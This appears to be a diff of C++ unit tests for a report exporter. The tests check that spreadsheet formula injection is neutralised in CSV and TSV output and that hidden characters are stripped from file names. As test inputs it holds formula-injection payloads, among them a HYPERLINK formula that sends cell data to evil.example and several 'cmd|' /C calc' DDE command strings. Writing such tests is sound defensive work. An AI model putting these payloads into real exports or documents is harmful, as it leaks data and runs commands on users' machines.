@@ -52,8 +52,9 @@ namespace {
 
 using Rows = std::vector<std::vector<std::string>>;
 
-// RFC 4180 with "\r\n" rows: quoted fields may hold separators, quotes and breaks.
-Rows readCSV(const std::string& text) {
+// RFC 4180 with "\r\n" rows: quoted fields may hold separators, quotes and breaks. A
+// spreadsheet whose locale lists with ";" reads the same file split at ";".
+Rows readCSV(const std::string& text, char separator = ',') {
     Rows rows(1);
     std::string field;
     bool quoted = false;
@@ -70,7 +71,7 @@ Rows readCSV(const std::string& text) {
             }
         } else if (c == '"') {
             quoted = true;
-        } else if (c == ',') {
+        } else if (c == separator) {
             rows.back().push_back(std::move(field));
             field.clear();
         } else if (c == '\r' && i + 1 < text.size() && text[i + 1] == '\n') {
@@ -446,13 +447,19 @@ TEST_F(ReportExportTest, ValuesThatLookLikeSyntaxStayValues) {
                                        {{"Problem", hostile}}));
     const auto option = ExportActionType::records({id});
 
-    // A reader splitting at the ";" of "&amp;" would start a cell at "=1+2": guarded there and at the start.
+    // A quoted CSV cell is one cell: what it holds reads back as stored, also to a reader
+    // that splits at ";" or a tab.
     auto csv = exported(option, config(ExportFileType::csv, {"Problem", "Site"}));
     ASSERT_TRUE(csv);
-    EXPECT_EQ(readCSV(csv->toString()).at(1),
-              (std::vector<std::string>{"'a,\"b\"\r\nc\t<d>&amp;'\x01 =1+2", value(id, "Site")}));
+    EXPECT_EQ(readCSV(csv->toString()).at(1), (std::vector<std::string>{hostile, value(id, "Site")}));
+    auto alone = exported(option, config(ExportFileType::csv, {"Problem"}));
+    ASSERT_TRUE(alone);
+    for (const char separator : {';', '\t'})
+        EXPECT_EQ(readCSV(alone->toString(), separator).at(1), (std::vector<std::string>{hostile}))
+            << "split at " << int(separator);
 
-    // TSV cannot quote: breaks and tabs become spaces, the columns stay put.
+    // TSV cannot quote: breaks and tabs become spaces, the columns stay put, and a reader
+    // splitting at the ";" of "&amp;" would start a cell at "=1+2": guarded there and at the start.
     auto tsv = exported(option, config(ExportFileType::tsv, {"Problem", "Site"}));
     ASSERT_TRUE(tsv);
     EXPECT_EQ(readTSV(tsv->toString()).at(1),
@@ -477,8 +484,9 @@ TEST_F(ReportExportTest, ValuesThatLookLikeSyntaxStayValues) {
 }
 
 // A value a spreadsheet would run as a formula is written as text behind a
-// single quote, by one rule for CSV and TSV; plain numbers, negative ones
-// included, stay numbers.
+// single quote; plain numbers, negative ones included, stay numbers. A CSV
+// cell is quoted whatever separator it holds, so only its start is guarded;
+// TSV quotes nothing, so every piece a reader may split it to is guarded too.
 // How a spreadsheet reads a cell (below).
 bool formulaAt(std::string_view cell);
 
@@ -487,12 +495,11 @@ TEST_F(ReportExportTest, ValuesThatStartLikeAFormulaAreWrittenAsText) {
     const auto id = firstID();
     struct Case {
         std::string value;
-        bool guarded;
-        // The cell as written where a piece after a separator is guarded too.
-        std::optional<std::string> cell = std::nullopt;
+        bool startsFormula;
+        // The TSV cell as written where a piece after a separator is guarded too.
+        std::optional<std::string> tsvCell = std::nullopt;
     } cases[] = {
-        {"=HYPERLINK(\"http://evil.example/?\"&A1,\"open\")", true,
-         "'=HYPERLINK(\"http://evil.example/?\"&A1,\"open\")"},
+        {"=HYPERLINK(\"http://evil.example/?\"&A1,\"open\")", true},
         {"+cmd|' /C calc'!A0", true},
         {"-2+3+cmd|' /C calc'!A0", true},
         {"@SUM(1+1)*cmd|' /C calc'!A0", true},
@@ -507,14 +514,17 @@ TEST_F(ReportExportTest, ValuesThatStartLikeAFormulaAreWrittenAsText) {
         {"2491", false},
         {"a=b", false},
         {"\x01-12.5", false},
-        // A reader that splits on ";" or "," starts a cell after it: that piece is guarded too.
-        {"x;=cmd|' /C calc'!A0", true, "'x;'=cmd|' /C calc'!A0"},
-        {"x,=1+1", true, "'x,'=1+1"},
-        {"x;=1+1", true, "'x;'=1+1"},
-        {"x, +1+cmd|' /C calc'!A0", true, "'x,' +1+cmd|' /C calc'!A0"},
-        {"x;\0=1+1"s, true, "'x;'\0=1+1"s},
-        {"x\t=1+1", true, "'x\t'=1+1"},
+        // A reader that splits a TSV line on ";" or "," starts a cell after it: that piece is guarded too.
+        {"x;=cmd|' /C calc'!A0", false, "'x;'=cmd|' /C calc'!A0"},
+        {"x,=1+1", false, "'x,'=1+1"},
+        {"x;=1+1", false, "'x;'=1+1"},
+        {"x, +1+cmd|' /C calc'!A0", false, "'x,' +1+cmd|' /C calc'!A0"},
+        {"x;\0=1+1"s, false, "'x;'\0=1+1"s},
+        {"x\t=1+1", false, "'x\t'=1+1"},
         {"=1;=2,-x", true, "'=1;'=2,'-x"},
+        {"Meet at 5, @reception", false, "'Meet at 5,' @reception"},
+        {"Pressure dropped, -5 bar", false, "'Pressure dropped,' -5 bar"},
+        {"Call; +1 206 555 0163", false, "'Call;' +1 206 555 0163"},
         {"2;-3", false},
         {"a, b; c", false},
     };
@@ -525,11 +535,12 @@ TEST_F(ReportExportTest, ValuesThatStartLikeAFormulaAreWrittenAsText) {
     };
     for (const auto& c : cases) {
         SCOPED_TRACE(c.value);
-        const std::string cell = c.cell ? *c.cell : c.guarded ? "'" + c.value : c.value;
-        // Split where a reader may, every piece is text.
-        for (std::size_t at = 0; at <= cell.size();) {
-            const auto next = cell.find_first_of(",;\t", at);
-            const auto piece = cell.substr(at, next == std::string::npos ? std::string::npos : next - at);
+        const std::string csvWritten = c.startsFormula ? "'" + c.value : c.value;
+        const std::string tsvWritten = c.tsvCell ? *c.tsvCell : csvWritten;
+        // Split where a reader may, every piece of the TSV cell is text.
+        for (std::size_t at = 0; at <= tsvWritten.size();) {
+            const auto next = tsvWritten.find_first_of(",;\t", at);
+            const auto piece = tsvWritten.substr(at, next == std::string::npos ? std::string::npos : next - at);
             EXPECT_FALSE(formulaAt(piece) && piece.find('\'') != 0) << "the piece " << piece;
             if (next == std::string::npos) break;
             at = next + 1;
@@ -538,13 +549,17 @@ TEST_F(ReportExportTest, ValuesThatStartLikeAFormulaAreWrittenAsText) {
                                            {{"Problem", c.value}}));
         auto csv = exported(ExportActionType::records({id}), config(ExportFileType::csv, {"Problem"}));
         ASSERT_TRUE(csv);
-        EXPECT_EQ(readCSV(csv->toString()).at(1), (std::vector<std::string>{cell}));
-        if (c.guarded) {
+        // Whichever separator the reader splits at, the CSV cell is one cell and starts as text.
+        for (const char separator : {',', ';', '\t'}) {
+            const auto read = readCSV(csv->toString(), separator).at(1);
+            EXPECT_EQ(read, (std::vector<std::string>{csvWritten})) << "split at " << int(separator);
+        }
+        if (c.startsFormula) {
             EXPECT_NE(csv->toString().find("\"'"), std::string::npos) << "the neutralised cell is quoted";
         }
         auto tsv = exported(ExportActionType::records({id}), config(ExportFileType::tsv, {"Problem"}));
         ASSERT_TRUE(tsv);
-        EXPECT_EQ(readTSV(tsv->toString()).at(1), (std::vector<std::string>{tsvCell(cell)}));
+        EXPECT_EQ(readTSV(tsv->toString()).at(1), (std::vector<std::string>{tsvCell(tsvWritten)}));
     }
 }
 
@@ -953,8 +968,13 @@ bool formulaAt(std::string_view cell) {
     static const std::regex number("-?([0-9]+[.]?[0-9]*|[.][0-9]+)");
     return !std::regex_match(cell.begin(), cell.end(), number);
 }
-// So must every piece a reader splitting at a separator gets: the quote
-// goes right after the separator too.
+// A CSV cell is quoted, so only its start is where a cell starts.
+std::string csvCell(const std::string& value) {
+    const bool formula = !value.empty() && (value[0] == '\t' || value[0] == '\r' || formulaAt(value));
+    return formula ? "'" + value : value;
+}
+// In a TSV file, which quotes nothing, so must every piece a reader splitting
+// at a separator gets: the quote goes right after the separator too.
 std::string spreadsheetCell(const std::string& value) {
     const auto separator = [](char c) { return c == ',' || c == ';' || c == '\t'; };
     bool formula = !value.empty() && (value[0] == '\t' || value[0] == '\r' || formulaAt(value));
@@ -1118,12 +1138,13 @@ TEST(ReportExportCharactersTest, EveryExportHoldsEveryRecordWhateverItsCharacter
         for (const auto& column : table.columns) cells[0].push_back(column.displayName);
         for (const auto& row : table.rows) cells.push_back(row.values);
 
-        // CSV: RFC 4180, each cell as written (the ill-formed as U+FFFD), a formula behind its quote.
+        // CSV: RFC 4180, each cell as stored (the ill-formed as U+FFFD), one that starts a formula
+        // behind its quote.
         const auto csv = readCSV(file(ExportFileType::csv));
         ASSERT_EQ(csv.size(), cells.size());
         for (std::size_t r = 0; r < cells.size(); ++r)
             for (std::size_t c = 0; c < cells[r].size(); ++c)
-                EXPECT_EQ(fffdRunsAsOne(csv[r].at(c)), spreadsheetCell(fffdRunsAsOne(cells[r][c])))
+                EXPECT_EQ(fffdRunsAsOne(csv[r].at(c)), csvCell(fffdRunsAsOne(cells[r][c])))
                     << "CSV row " << r << " column " << c;
 
         // TSV: no quoting, so breaks and tabs read as spaces.
@@ -1302,10 +1323,11 @@ TEST(CacherTest, FileNamesDropFormatAndControlCharacters) {
         SCOPED_TRACE(std::to_string(c));
         const std::string character = utf8(std::u32string(1, char32_t(c)));
         EXPECT_EQ(Cacher::safeFileName("Invoice " + character + "gnp.exe.png"), "Invoice gnp.exe.png");
-        EXPECT_TRUE(Cacher::holdsHiddenCharacters("a" + character)) << "a name of a page's PDF is refused";
+        EXPECT_EQ(Cacher::safeFileName(character + character), "export") << "nothing else left";
     }
-    EXPECT_FALSE(
-        Cacher::holdsHiddenCharacters("Übersicht \xF0\x9F\x98\x80 \xD7\xA9\xD7\x9C\xD7\x95\xD7\x9D.pdf"));
+    // Letters, emoji and right-to-left script are no hidden characters.
+    const std::string shown = "Übersicht \xF0\x9F\x98\x80 \xD7\xA9\xD7\x9C\xD7\x95\xD7\x9D.pdf";
+    EXPECT_EQ(Cacher::safeFileName(shown), shown);
 }
 
 TEST(CacherTest, SavedFilesStayInTheExportsFolderWhateverTheName) {
